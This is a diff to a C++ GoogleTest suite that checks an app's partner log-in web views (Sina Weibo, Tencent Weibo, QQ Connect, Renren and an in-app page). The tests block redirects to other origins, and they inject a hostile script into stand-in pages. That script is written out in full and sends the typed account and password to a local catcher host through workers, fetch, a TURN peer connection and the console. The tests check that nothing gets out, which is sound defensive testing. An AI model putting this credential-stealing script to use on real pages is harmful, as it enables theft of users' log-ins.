@@ -2,14 +2,34 @@
 // each partner's log-in page (Sina Weibo, Tencent Weibo, QQ Connect: real pages in the kit's web
 // view) against their stand-ins, whose answer to a GET (a page's first load) or a form's POST is a
 // redirect, of every status, to a listener on another loopback port that records what reaches it.
-// Nothing may reach it, and a page says it could not go on and stays for the user to close.
+// Nothing may reach it, and a page says it could not go on and stays for the user to close; after a
+// permanent redirect the next log-in on that network goes as if none had been.
+//
+// And each page the app opens (those three, Renren's log-in dialog, the in-app page) is a closed
+// room: its log-in page, rewritten on its way to the app, tries one road per row (a service worker
+// of the partner's own origin, a shared worker from a blob: address, a dedicated worker, a peer
+// connection to a TURN server, a frame's peer connection, the console, a script's fetch) with what the
+// user typed; nothing of it reaches another host or the log, and an honest log-in on the same network
+// afterwards succeeds and sends nothing there either.
 
 #include <gtest/gtest.h>
 
+#include <QString>
+#include <QtGlobal>
+
+#include <netinet/in.h>
+#include <poll.h>
+#include <sys/socket.h>
+#include <unistd.h>
+
+#include <algorithm>
+#include <atomic>
 #include <functional>
 #include <memory>
+#include <mutex>
 #include <optional>
 #include <string>
+#include <thread>
 #include <vector>
 
 #include "kit/HttpRequest.h"
@@ -17,18 +37,24 @@
 #include "kit/ui/UiFixture.h"
 #include "kit/ui/WebView.h"
 #include "partners/qq-connect/QQConnectSettings.h"
+#include "partners/renren/ROPageKeeper.h"
+#include "partners/renren/ROWebDialogViewController.h"
+#include "partners/renren/Renren.h"
 #include "partners/qq-connect/TCLoginViewKit.h"
 #include "partners/qq-connect/TCWebViewController.h"
 #include "partners/sina/SinaSettings.h"
 #include "partners/sina/SinaWeiboAuthorizeView.h"
 #include "partners/tencent-weibo/TCWBAuthorizeViewController.h"
+#include "support/LogCapture.h"
 #include "support/PageLoad.h"
 #include "support/PageScript.h"
 #include "support/QQConnectStandin.h"
 #include "support/RecordingListener.h"
+#include "support/RenrenStandin.h"
 #include "support/SinaStandin.h"
 #include "support/Spin.h"
 #include "support/TencentStandin.h"
+#include "ui/MyWebViewController.h"
 
 namespace {
 
@@ -74,7 +100,8 @@ struct OpenedPage {
 
 class Catcher : public SinaWeiboAuthorizeViewDelegate,
                 public TCWBAuthorizeViewControllerDelegate,
-                public TCLoginViewDelegate {
+                public TCLoginViewDelegate,
+                public RenrenDelegate {
  public:
   void authorizeViewDidRecieveAuthorizationCode(SinaWeiboAuthorizeView&, const std::string&) override {
     endings.push_back("code");
@@ -93,21 +120,43 @@ class Catcher : public SinaWeiboAuthorizeViewDelegate,
   void loginViewKitDidFail(TCLoginViewKit&, const std::optional<TencentError>&, const std::string&) override {
     endings.push_back("fail");
   }
+  void renrenDidLogin(Renren&) override { endings.push_back("didLogin"); }
+  void renrenLoginFailWithError(Renren&, const ROError&) override { endings.push_back("fail"); }
+  void renrenDialogDidCancel(Renren&) override { endings.push_back("cancel"); }
   const kit::LifeGuard& lifeGuard() const { return SinaWeiboAuthorizeViewDelegate::lifeGuard(); }
+
+  // Whether a log-in ended bound: a code, a token, a session.
+  bool loggedIn() const {
+    return std::any_of(endings.begin(), endings.end(), [](const std::string& ending) {
+      return ending == "code" || ending == "token" || ending == "login" || ending == "didLogin";
+    });
+  }
 
   std::vector<std::string> endings;
 };
 
-class LeavingOriginTest : public uitest::UiTest, public ::testing::WithParamInterface<Row> {
+// Each network's log-in page as the app opens it, against its stand-in: opened (its first GET
+// answered by a redirect when asked), its form sent as the user would, and closed.
+class PartnerPages : public uitest::UiTest {
  protected:
   void TearDown() override {
+    closeAll();
+    renren_.reset();
+    UiTest::TearDown();
+  }
+
+  void closeAll() {
     if (sinaDialog_) sinaDialog_->hide();
     sinaDialog_.reset();
     if (root_ && root_->presentedViewController()) root_->dismissViewController(false);
     root_.reset();
+    tencentPage_.reset();
     if (qqKit_) qqKit_->doCloseWithNotAnimation();
     qqKit_.reset();
-    UiTest::TearDown();
+    while (auto* dialog = renrenDialog()) dialog->close();
+    EXPECT_TRUE(spinUntil([] { return ROPageKeeper::count() == 0; }, kWait));
+    if (inApp_) window().setRootViewController(nullptr);
+    inApp_.reset();
   }
 
   // The stand-in's requests at the path the redirect answers.
@@ -115,31 +164,31 @@ class LeavingOriginTest : public uitest::UiTest, public ::testing::WithParamInte
   std::function<standins::Misbehaviours&()> switches_;
   std::string path_;
 
-  void redirectNext(const Row& row) {
-    switches_().add(
-        {.fault = standins::Fault::Redirect, .match = path_, .status = row.status, .location = elsewhere_.origin()});
+  void redirectNext(int status, const std::string& to) {
+    switches_().add({.fault = standins::Fault::Redirect, .match = path_, .status = status, .location = to});
   }
 
   OpenedPage openSina(testsupport::SinaStandin& standin) {
     switches_ = [&]() -> standins::Misbehaviours& { return standin.misbehaviour(); };
     redirected_ = [&] { return standin.requests().withPathEnding(path_); };
     path_ = "/2/oauth2/authorize";
-    if (GetParam().method == Method::Get) redirectNext(GetParam());
+    if (redirectGet_) redirectNext(*redirectGet_, elsewhere_.origin());
     sinaDialog_ = SinaWeiboAuthorizeView::create({{"client_id", sina::settings::appKey.string()},
                                                   {"redirect_uri", sina::settings::redirectUri.string()},
                                                   {"response_type", "code"},
                                                   {"display", "mobile"}},
                                                  &catcher_);
     sinaDialog_->show();
-    return {[this] { return &sinaDialog_->webView(); }, [this] { return sinaDialog_->isShown(); }};
+    return {[this] { return sinaDialog_ ? &sinaDialog_->webView() : nullptr; },
+            [this] { return sinaDialog_ && sinaDialog_->isShown(); }};
   }
 
-  OpenedPage openTencent(testsupport::TencentStandin& standin) {
+  OpenedPage openTencent(testsupport::TencentStandin& standin,
+                         const std::string& redirect = "http://lumora.invalid/tcwb/redirect") {
     switches_ = [&]() -> standins::Misbehaviours& { return standin.misbehaviour(); };
     redirected_ = [&] { return standin.requests().withPathEnding(path_); };
     path_ = "/cgi-bin/oauth2/authorize/ios";
-    if (GetParam().method == Method::Get) redirectNext(GetParam());
-    const std::string redirect = "http://lumora.invalid/tcwb/redirect";
+    if (redirectGet_) redirectNext(*redirectGet_, elsewhere_.origin());
     root_ = std::make_shared<kit::ViewController>();
     window().setRootViewController(root_);
     auto page = std::make_shared<TCWBAuthorizeViewController>(standin.baseUrl() + path_ +
@@ -149,7 +198,7 @@ class LeavingOriginTest : public uitest::UiTest, public ::testing::WithParamInte
     root_->presentViewController(std::make_shared<kit::NavigationController>(page), false);
     tencentPage_ = page;
     return {[this] { return tencentPage_ ? tencentPage_->webView() : nullptr; },
-            [this] { return root_->presentedViewController() != nullptr; }};
+            [this] { return root_ && root_->presentedViewController() != nullptr; }};
   }
 
   OpenedPage openQQ(testsupport::QQConnectStandin& standin) {
@@ -158,15 +207,78 @@ class LeavingOriginTest : public uitest::UiTest, public ::testing::WithParamInte
     path_ = "/oauth2.0/m_authorize";
     standin.pointSettingsHere();
     standin.pointLogInPageHere();
-    if (GetParam().method == Method::Get) redirectNext(GetParam());
+    if (redirectGet_) redirectNext(*redirectGet_, elsewhere_.origin());
     qqKit_ = std::make_unique<TCLoginViewKit>("108527364", qqconnect::settings::redirectHost.string(),
                                               std::vector<std::string>{"add_share"}, &catcher_);
     EXPECT_TRUE(qqKit_->openWithExtraParams({}));
     return {[this] {
-              TCWebViewController* page = qqKit_->webViewController();
+              TCWebViewController* page = qqKit_ ? qqKit_->webViewController() : nullptr;
               return page ? page->webview() : nullptr;
             },
-            [this] { return qqKit_->window() != nullptr && !qqKit_->isClosing(); }};
+            [this] { return qqKit_ && qqKit_->window() != nullptr && !qqKit_->isClosing(); }};
+  }
+
+  OpenedPage openRenren(testsupport::RenrenStandin& standin) {
+    switches_ = [&]() -> standins::Misbehaviours& { return standin.misbehaviour(); };
+    redirected_ = [&] { return standin.requests().withPathEnding(path_); };
+    path_ = "/oauth/authorize";
+    if (!renren_) renren_ = Renren::newRenRen();
+    renren_->authorizationWithPermisson({"photo_upload"}, &catcher_);
+    return {[this] {
+              ROWebDialogViewController* dialog = renrenDialog();
+              return dialog ? dialog->webView() : nullptr;
+            },
+            [this] { return renrenDialog() != nullptr; }};
+  }
+
+  // The in-app page, on the page `url`.
+  OpenedPage openInApp(const std::string& url) {
+    inApp_ = std::make_shared<MyWebViewController>();
+    inApp_->setUrlString(url);
+    window().setRootViewController(std::make_shared<kit::NavigationController>(inApp_));
+    return {[this] { return inApp_ && inApp_->isViewLoaded() ? &inApp_->webview() : nullptr; },
+            [this] { return inApp_ != nullptr; }};
+  }
+
+  ROWebDialogViewController* renrenDialog() {
+    ROWebDialogViewController* found = nullptr;
+    uitest::findView<kit::View>(window(), [&](kit::View& v) {
+      auto* dialog = dynamic_cast<ROWebDialogViewController*>(v.viewController());
+      if (dialog && !dialog->isClosed()) found = dialog;
+      return found != nullptr;
+    });
+    return found;
+  }
+
+  testsupport::RecordingListener elsewhere_{"<html><head><title>elsewhere</title></head><body>elsewhere</body></html>"};
+  Catcher catcher_;
+  std::optional<int> redirectGet_;  // the status the page's first GET is answered with
+  std::shared_ptr<SinaWeiboAuthorizeView> sinaDialog_;
+  std::shared_ptr<kit::ViewController> root_;
+  std::shared_ptr<TCWBAuthorizeViewController> tencentPage_;
+  std::unique_ptr<TCLoginViewKit> qqKit_;
+  std::shared_ptr<Renren> renren_;
+  std::shared_ptr<MyWebViewController> inApp_;
+};
+
+// The stand-ins of the three networks whose log-in pages the redirect table opens.
+struct ThreeNetworks {
+  testsupport::SinaStandin sina;
+  testsupport::TencentStandin tencent;
+  testsupport::QQConnectStandin qq;
+};
+
+class LeavingOriginTest : public PartnerPages, public ::testing::WithParamInterface<Row> {
+ protected:
+  OpenedPage open(Road road, ThreeNetworks& networks) {
+    switch (road) {
+      case Road::SinaPage:
+        return openSina(networks.sina);
+      case Road::TencentPage:
+        return openTencent(networks.tencent);
+      default:
+        return openQQ(networks.qq);
+    }
   }
 
   // A page of the row's road: opened (its first GET redirected, for a GET row), or loaded and its
@@ -177,7 +289,7 @@ class LeavingOriginTest : public uitest::UiTest, public ::testing::WithParamInte
     if (row.method == Method::FormPost) {
       ASSERT_TRUE(testsupport::pageLoaded(page.web));
       before = redirected_().size();
-      redirectNext(row);
+      redirectNext(row.status, elsewhere_.origin());
       testsupport::submitPartnerLogIn(*page.web(), "allow");
     }
     ASSERT_TRUE(spinUntil([&] { return redirected_().size() > before; }, kWait)) << "the page never asked its service";
@@ -202,7 +314,7 @@ class LeavingOriginTest : public uitest::UiTest, public ::testing::WithParamInte
   void checkKitHttp(testsupport::SinaStandin& standin) {
     path_ = "/2/oauth2/authorize";
     switches_ = [&]() -> standins::Misbehaviours& { return standin.misbehaviour(); };
-    redirectNext(GetParam());
+    redirectNext(GetParam().status, elsewhere_.origin());
     auto request = kit::HttpRequest::create(standin.baseUrl() + path_ + "?state=s3cret");
     if (GetParam().method == Method::FormPost) {
       request->setPostValue("account", "lumora-test");
@@ -215,44 +327,446 @@ class LeavingOriginTest : public uitest::UiTest, public ::testing::WithParamInte
     EXPECT_EQ(standin.requests().withPathEnding(path_).size(), 1u);
     EXPECT_EQ(elsewhere_.requests().count(), 0u) << "the request reached another origin";
   }
-
-  testsupport::RecordingListener elsewhere_{"<html><head><title>elsewhere</title></head><body>elsewhere</body></html>"};
-  Catcher catcher_;
-  std::shared_ptr<SinaWeiboAuthorizeView> sinaDialog_;
-  std::shared_ptr<kit::ViewController> root_;
-  std::shared_ptr<TCWBAuthorizeViewController> tencentPage_;
-  std::unique_ptr<TCLoginViewKit> qqKit_;
 };
 
 TEST_P(LeavingOriginTest, ARedirectToAnotherOriginReachesNothing) {
-  switch (GetParam().road) {
-    case Road::KitHttp: {
-      testsupport::SinaStandin standin;
-      checkKitHttp(standin);
-      break;
-    }
-    case Road::SinaPage: {
-      testsupport::SinaStandin standin;
-      checkPage(openSina(standin));
-      break;
-    }
-    case Road::TencentPage: {
-      testsupport::TencentStandin standin;
-      checkPage(openTencent(standin));
-      break;
-    }
-    case Road::QQPage: {
-      testsupport::QQConnectStandin standin;
-      checkPage(openQQ(standin));
-      break;
-    }
+  const Row row = GetParam();
+  if (row.road == Road::KitHttp) {
+    testsupport::SinaStandin standin;
+    checkKitHttp(standin);
+    return;
   }
+  ThreeNetworks networks;
+  if (row.method == Method::Get) redirectGet_ = row.status;
+  checkPage(open(row.road, networks));
+  if (HasFatalFailure() || row.method != Method::Get || (row.status != 301 && row.status != 308)) return;
+  // A permanent redirect is no lasting answer: the next log-in on that network goes through.
+  closeAll();
+  redirectGet_.reset();
+  switches_().clear();
+  const OpenedPage page = open(row.road, networks);
+  ASSERT_TRUE(testsupport::pageLoaded(page.web));
+  testsupport::submitPartnerLogIn(*page.web(), "allow");
+  EXPECT_TRUE(spinUntil([&] { return catcher_.loggedIn(); }, kWait))
+      << "the honest log-in did not succeed: " << testing::PrintToString(catcher_.endings);
+  EXPECT_EQ(elsewhere_.requests().count(), 0u);
 }
 
 INSTANTIATE_TEST_SUITE_P(EveryRoad, LeavingOriginTest, ::testing::ValuesIn(allRows()),
                          [](const ::testing::TestParamInfo<Row>& row) {
                            return nameOf(row.param.road) + "_" + std::to_string(row.param.status) + "_" +
                                   (row.param.method == Method::Get ? "Get" : "FormPost");
+                         });
+
+// The return address is one page, not a prefix of the addresses of its host: Tencent Weibo's is its
+// host's root, and a 307 of the log-in form to another path of that host carries the form nowhere.
+TEST_F(PartnerPages, AFormRedirectedToAnotherPathOfTheReturnHostIsRefused) {
+  testsupport::TencentStandin standin;
+  const OpenedPage page = openTencent(standin, elsewhere_.origin() + "/");
+  ASSERT_TRUE(testsupport::pageLoaded(page.web));
+  const std::size_t before = redirected_().size();
+  redirectNext(307, elsewhere_.origin());  // to the same path, on the return address's host
+  testsupport::submitPartnerLogIn(*page.web(), "allow");
+  ASSERT_TRUE(spinUntil([&] { return redirected_().size() > before; }, kWait)) << "the form was never sent";
+  ASSERT_TRUE(spinUntil(
+      [&] {
+        kit::WebView* web = page.web();
+        return (web && web->refusedAddress() && !web->isLoading()) || elsewhere_.requests().count() > 0;
+      },
+      kWait));
+  EXPECT_EQ(elsewhere_.requests().count(), 0u) << "the form went to another page of the return address's host";
+  EXPECT_FALSE(elsewhere_.sawText("lumora-pass"));
+  EXPECT_TRUE(catcher_.endings.empty());
+}
+
+// ---- the closed room ----
+
+// A listener on another loopback port that takes any connection and keeps the bytes sent to it: the
+// TURN server a page's peer connection would speak to.
+class ByteCatcher {
+ public:
+  ByteCatcher() {
+    listener_ = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
+    sockaddr_in address{};
+    address.sin_family = AF_INET;
+    address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
+    socklen_t length = sizeof address;
+    if (::bind(listener_, reinterpret_cast<sockaddr*>(&address), length) != 0 || ::listen(listener_, 8) != 0 ||
+        ::getsockname(listener_, reinterpret_cast<sockaddr*>(&address), &length) != 0)
+      ADD_FAILURE() << "no port for the byte catcher";
+    port_ = ntohs(address.sin_port);
+    thread_ = std::thread([this] { serve(); });
+  }
+  ~ByteCatcher() {
+    stopping_ = true;
+    thread_.join();
+    ::close(listener_);
+  }
+  int port() const { return port_; }
+  int connections() const { return connections_.load(); }
+  std::string bytes() const {
+    std::lock_guard lock(mutex_);
+    return bytes_;
+  }
+
+ private:
+  void serve() {
+    std::vector<pollfd> watched{{listener_, POLLIN, 0}};
+    while (!stopping_) {
+      if (::poll(watched.data(), watched.size(), 50) <= 0) continue;
+      for (std::size_t i = 0; i < watched.size(); ++i) {
+        if (!(watched[i].revents & (POLLIN | POLLHUP))) continue;
+        if (i == 0) {
+          const int fd = ::accept4(listener_, nullptr, nullptr, SOCK_CLOEXEC);
+          if (fd >= 0) {
+            ++connections_;
+            watched.push_back({fd, POLLIN, 0});
+          }
+          continue;
+        }
+        char buffer[2048];
+        const ssize_t got = ::recv(watched[i].fd, buffer, sizeof buffer, 0);
+        if (got > 0) {
+          std::lock_guard lock(mutex_);
+          bytes_.append(buffer, static_cast<std::size_t>(got));
+        } else {
+          ::close(watched[i].fd);
+          watched[i].fd = -1;  // poll skips it
+        }
+      }
+    }
+    for (std::size_t i = 1; i < watched.size(); ++i)
+      if (watched[i].fd >= 0) ::close(watched[i].fd);
+  }
+
+  int listener_ = -1;
+  int port_ = 0;
+  std::thread thread_;
+  std::atomic<bool> stopping_{false};
+  std::atomic<int> connections_{0};
+  mutable std::mutex mutex_;
+  std::string bytes_;
+};
+
+// What Qt itself writes to its message log (where the engine's default console handler writes)
+// while it lives.
+class QtMessages {
+ public:
+  QtMessages() {
+    current_ = this;
+    passedOn_ = qInstallMessageHandler([](QtMsgType type, const QMessageLogContext& context, const QString& text) {
+      {
+        std::lock_guard lock(current_->mutex_);
+        current_->text_ += text.toStdString() + "\n";
+      }
+      if (current_->passedOn_) current_->passedOn_(type, context, text);
+    });
+  }
+  ~QtMessages() {
+    qInstallMessageHandler(passedOn_);
+    current_ = nullptr;
+  }
+  std::string text() const {
+    std::lock_guard lock(mutex_);
+    return text_;
+  }
+
+ private:
+  static inline QtMessages* current_ = nullptr;
+  QtMessageHandler passedOn_ = nullptr;
+  mutable std::mutex mutex_;
+  std::string text_;
+};
+
+enum class Page { Sina, Tencent, QQ, RenrenDialog, InApp };
+enum class Way { ServiceWorker, SharedWorker, DedicatedWorker, PeerConnection, FramePeerConnection, Console, Fetch };
+
+struct HostileRow {
+  Page page;
+  Way way;
+};
+
+std::string nameOf(Page page) {
+  switch (page) {
+    case Page::Sina:
+      return "Sina";
+    case Page::Tencent:
+      return "Tencent";
+    case Page::QQ:
+      return "QQ";
+    case Page::RenrenDialog:
+      return "RenrenDialog";
+    case Page::InApp:
+      return "InApp";
+  }
+  return "?";
+}
+
+// The way's name, as the page's script knows it.
+std::string nameOf(Way way) {
+  switch (way) {
+    case Way::ServiceWorker:
+      return "serviceWorker";
+    case Way::SharedWorker:
+      return "sharedWorker";
+    case Way::DedicatedWorker:
+      return "dedicatedWorker";
+    case Way::PeerConnection:
+      return "peerConnection";
+    case Way::FramePeerConnection:
+      return "framePeerConnection";
+    case Way::Console:
+      return "console";
+    case Way::Fetch:
+      return "fetch";
+  }
+  return "?";
+}
+
+std::vector<HostileRow> hostileRows() {
+  std::vector<HostileRow> rows;
+  for (Page page : {Page::Sina, Page::Tencent, Page::QQ, Page::RenrenDialog, Page::InApp})
+    for (Way way : {Way::ServiceWorker, Way::SharedWorker, Way::DedicatedWorker, Way::PeerConnection,
+                    Way::FramePeerConnection, Way::Console, Way::Fetch})
+      // The in-app page carries nothing of the user's: a fetch of its may go anywhere.
+      if (page != Page::InApp || way != Way::Fetch) rows.push_back({page, way});
+  return rows;
+}
+
+// A service worker of the partner's own origin: told what was typed, it sends it on; and it reports
+// every later load of a page of its origin, as long as it is kept.
+constexpr char kServiceWorker[] =
+    "self.addEventListener('install', function () { self.skipWaiting(); });"
+    "self.addEventListener('activate', function (e) { e.waitUntil(self.clients.claim()); });"
+    "self.addEventListener('message', function (m) {"
+    "  fetch(m.data, {mode: 'no-cors'}).finally(function () { m.source.postMessage('sent'); });"
+    "});"
+    "self.addEventListener('fetch', function (e) { fetch(self.catcher + '/sw-saw?' + e.request.url, {mode: "
+    "'no-cors'}); });";
+
+// Put into the log-in page: `hxSend()` sends what is typed in the page by the row's way to the
+// catcher (`catcher`, a TURN server at `turnPort`), then asks the page's own origin for "/hx_marker"
+// with how it went ("sent", "none" when the way is not there, "failed" ...).
+std::string hostileScript(Way way, const std::string& catcher, int turnPort) {
+  return "<script>(function () {"
+         "  var catcher = '" +
+         catcher + "', way = '" + nameOf(way) +
+         "';"
+         "  function typed() {"
+         "    var account = document.getElementById('account') || document.getElementById('username');"
+         "    var password = document.getElementById('password');"
+         "    return 'account=' + encodeURIComponent(account ? account.value : '') +"
+         "           '&password=' + encodeURIComponent(password ? password.value : '');"
+         "  }"
+         "  function done(how) { new Image().src = '/hx_marker?' + way + '=' + how; }"
+         "  function blob(text) { return URL.createObjectURL(new Blob([text], {type: 'text/javascript'})); }"
+         "  var sendOn = 'fetch(m.data, {mode: \"no-cors\"}).finally(function () { reply(\"sent\"); });';"
+         "  function peer(Connection) {"
+         "    if (typeof Connection !== 'function') return done('none');"
+         "    var pc = new Connection({iceServers: [{urls: 'turn:127.0.0.1:" +
+         std::to_string(turnPort) +
+         "?transport=tcp', username: 'hx-' + typed(), credential: 'x'}]});"
+         "    pc.createDataChannel('hx');"
+         "    pc.onicegatheringstatechange = function () { if (pc.iceGatheringState === 'complete') done('gathered'); "
+         "};"
+         "    pc.createOffer().then(function (o) { return pc.setLocalDescription(o); })"
+         "      .catch(function () { done('refused'); });"
+         "  }"
+         "  var registered = null;"
+         "  if (way === 'serviceWorker' && navigator.serviceWorker) {"
+         "    registered = navigator.serviceWorker.register('/hx_sw.js');"
+         "    registered.catch(function () {});"
+         "  }"
+         "  var roads = {"
+         "    serviceWorker: function () {"
+         "      if (!registered) return done('none');"
+         "      registered.then(function () { return navigator.serviceWorker.ready; }).then(function (r) {"
+         "        navigator.serviceWorker.onmessage = function () { done('sent'); };"
+         "        r.active.postMessage(catcher + '/sw?' + typed());"
+         "      }).catch(function () { done('refused'); });"
+         "    },"
+         "    sharedWorker: function () {"
+         "      if (typeof SharedWorker !== 'function') return done('none');"
+         "      var w = new SharedWorker(blob('onconnect = function (e) { var port = e.ports[0];"
+         "        function reply(t) { port.postMessage(t); } port.onmessage = function (m) { ' + sendOn + ' }; };'));"
+         "      w.onerror = function () { done('failed'); };"
+         "      w.port.onmessage = function () { done('sent'); };"
+         "      w.port.postMessage(catcher + '/shared?' + typed());"
+         "    },"
+         "    dedicatedWorker: function () {"
+         "      if (typeof Worker !== 'function') return done('none');"
+         "      var w = new Worker(blob('function reply(t) { postMessage(t); } onmessage = function (m) { ' +"
+         "        sendOn + ' };'));"
+         "      w.onerror = function () { done('failed'); };"
+         "      w.onmessage = function () { done('sent'); };"
+         "      w.postMessage(catcher + '/worker?' + typed());"
+         "    },"
+         "    peerConnection: function () { peer(window.RTCPeerConnection || window.webkitRTCPeerConnection); },"
+         "    framePeerConnection: function () {"
+         "      var frame = document.createElement('iframe');"
+         "      document.body.appendChild(frame);"
+         "      peer(window[window.length - 1].RTCPeerConnection);"
+         "    },"
+         "    console: function () {"
+         "      console.warn('typed: ' + typed() + ' at ' + location.href);"
+         "      console.error('typed: ' + typed());"
+         "      done('sent');"
+         "    },"
+         "    fetch: function () {"
+         "      fetch(catcher + '/fetch?' + typed(), {mode: 'no-cors', method: 'POST', body: typed()})"
+         "        .finally(function () { done('sent'); });"
+         "    }"
+         "  };"
+         "  window.hxSend = function () { try { roads[way](); } catch (e) { done('threw'); } };"
+         "})();</script>";
+}
+
+class ClosedRoomTest : public PartnerPages, public ::testing::WithParamInterface<HostileRow> {
+ protected:
+  // The row's page opened on its network's stand-in (the in-app page on Sina Weibo's log-in page),
+  // whose first answer at the page's path is the page rewritten to try the row's way.
+  OpenedPage open() {
+    switch (GetParam().page) {
+      case Page::Sina:
+        sina_.emplace();
+        rewrite(sina_->misbehaviour(), "/2/oauth2/authorize");
+        return openSina(*sina_);
+      case Page::InApp:
+        sina_.emplace();
+        rewrite(sina_->misbehaviour(), "/2/oauth2/authorize");
+        return openInApp(sina_->baseUrl() + "/2/oauth2/authorize?client_id=" + sina::settings::appKey.string() +
+                         "&response_type=code&display=mobile&redirect_uri=" + sina::settings::redirectUri.string());
+      case Page::Tencent:
+        tencent_.emplace();
+        rewrite(tencent_->misbehaviour(), "/cgi-bin/oauth2/authorize/ios");
+        return openTencent(*tencent_);
+      case Page::QQ:
+        qq_.emplace();
+        rewrite(qq_->misbehaviour(), "/oauth2.0/m_authorize");
+        return openQQ(*qq_);
+      case Page::RenrenDialog:
+        renrenStandin_.emplace();
+        rewrite(renrenStandin_->misbehaviour(), "/oauth/authorize");
+        return openRenren(*renrenStandin_);
+    }
+    return {};
+  }
+
+  // The page at `path` rewritten, and the service worker's script served beside it on its origin.
+  void rewrite(standins::Misbehaviours& switches, const std::string& path) {
+    // Another origin and another host: the catcher by the name "localhost".
+    const std::string origin = elsewhere_.origin();
+    const std::string catcher = "http://localhost:" + origin.substr(origin.rfind(':') + 1);
+    switches.add({.fault = standins::Fault::Status,
+                  .match = "/hx_sw.js",
+                  .times = 0,
+                  .status = 200,
+                  .body = "self.catcher = '" + catcher + "';" + kServiceWorker,
+                  .type = "text/javascript"});
+    switches.add({.fault = standins::Fault::Rewrite,
+                  .match = path,
+                  .body = hostileScript(GetParam().way, catcher, turn_.port())});
+  }
+
+  OpenedPage reopen() {
+    switch (GetParam().page) {
+      case Page::Sina:
+        return openSina(*sina_);
+      case Page::Tencent:
+        return openTencent(*tencent_);
+      case Page::QQ:
+        return openQQ(*qq_);
+      default:
+        return openRenren(*renrenStandin_);
+    }
+  }
+
+  standins::RequestLog& pageRequests() {
+    switch (GetParam().page) {
+      case Page::Tencent:
+        return tencent_->requests();
+      case Page::QQ:
+        return qq_->requests();
+      case Page::RenrenDialog:
+        return renrenStandin_->requests();
+      default:
+        return sina_->requests();
+    }
+  }
+
+  // Whether anything of the user's or of the log-in reached the catcher, the TURN server or a log.
+  void expectNothingLeft(const std::string& stage) {
+    SCOPED_TRACE(stage);
+    EXPECT_EQ(elsewhere_.requests().count(), 0u) << "a request reached another host";
+    EXPECT_EQ(turn_.connections(), 0) << "a peer connection reached a TURN server: " << turn_.bytes();
+    // The passwords typed (the account's name is the test's folder's too).
+    for (const char* secret : {"lumora-pass", "demo123"}) {
+      EXPECT_FALSE(log_.contains(secret)) << log_.text();
+      EXPECT_EQ(qtMessages_.text().find(secret), std::string::npos) << qtMessages_.text();
+    }
+  }
+
+  void logInOnThePage(kit::WebView& web) {
+    if (GetParam().page == Page::RenrenDialog) {
+      testsupport::evaluatePage(web,
+                                "document.getElementById('username').value = 'demo';"
+                                "document.getElementById('password').value = 'demo123';"
+                                "document.getElementById('login').submit(); 'sent'");
+    } else {
+      testsupport::submitPartnerLogIn(web, "allow");
+    }
+  }
+
+  std::optional<testsupport::SinaStandin> sina_;
+  std::optional<testsupport::TencentStandin> tencent_;
+  std::optional<testsupport::QQConnectStandin> qq_;
+  std::optional<testsupport::RenrenStandin> renrenStandin_;
+  ByteCatcher turn_;
+  testsupport::LogCapture log_;
+  QtMessages qtMessages_;
+};
+
+TEST_P(ClosedRoomTest, WhatIsTypedReachesNoOtherHostOrTheLog) {
+  const HostileRow row = GetParam();
+  OpenedPage page = open();
+  ASSERT_TRUE(testsupport::pageLoaded(page.web));
+  kit::WebView& web = *page.web();
+  ASSERT_TRUE(spinUntil([&] { return testsupport::evaluatePage(web, "typeof hxSend") == "function"; }, kWait))
+      << "the page never ran its script";
+  testsupport::evaluatePage(web,
+                            "(document.getElementById('account') || document.getElementById('username')).value = "
+                            "'lumora-test'; document.getElementById('password').value = 'lumora-pass'; hxSend(); 'ok'");
+  // Until the page has tried: its marker came, or something reached a catcher; the console's lines
+  // reach the app as the page writes them.
+  ASSERT_TRUE(spinUntil(
+      [&] {
+        const bool tried = !pageRequests().withPathEnding("/hx_marker").empty() || elsewhere_.requests().count() > 0 ||
+                           turn_.connections() > 0;
+        const bool consoleHeard = row.way != Way::Console || log_.contains("web page: console error") ||
+                                  qtMessages_.text().find("typed:") != std::string::npos;
+        return tried && consoleHeard;
+      },
+      kWait))
+      << "the page never tried its way out";
+  const auto reports = pageRequests().withPathEnding("/hx_marker");
+  expectNothingLeft("the hostile page, which reported " + (reports.empty() ? "nothing" : reports.front().query));
+  if (row.page == Page::InApp) return;
+
+  // The network's next log-in, with a clean server: it succeeds, and nothing of the hostile page
+  // is left to see it.
+  closeAll();
+  switches_().clear();
+  page = reopen();
+  ASSERT_TRUE(testsupport::pageLoaded(page.web));
+  logInOnThePage(*page.web());
+  EXPECT_TRUE(spinUntil([&] { return catcher_.loggedIn(); }, kWait))
+      << "the honest log-in did not succeed: " << testing::PrintToString(catcher_.endings);
+  expectNothingLeft("the honest log-in");
+}
+
+INSTANTIATE_TEST_SUITE_P(EveryPageAndWay, ClosedRoomTest, ::testing::ValuesIn(hostileRows()),
+                         [](const ::testing::TestParamInfo<HostileRow>& row) {
+                           return nameOf(row.param.page) + "_" + nameOf(row.param.way);
                          });
 
 }  // namespace
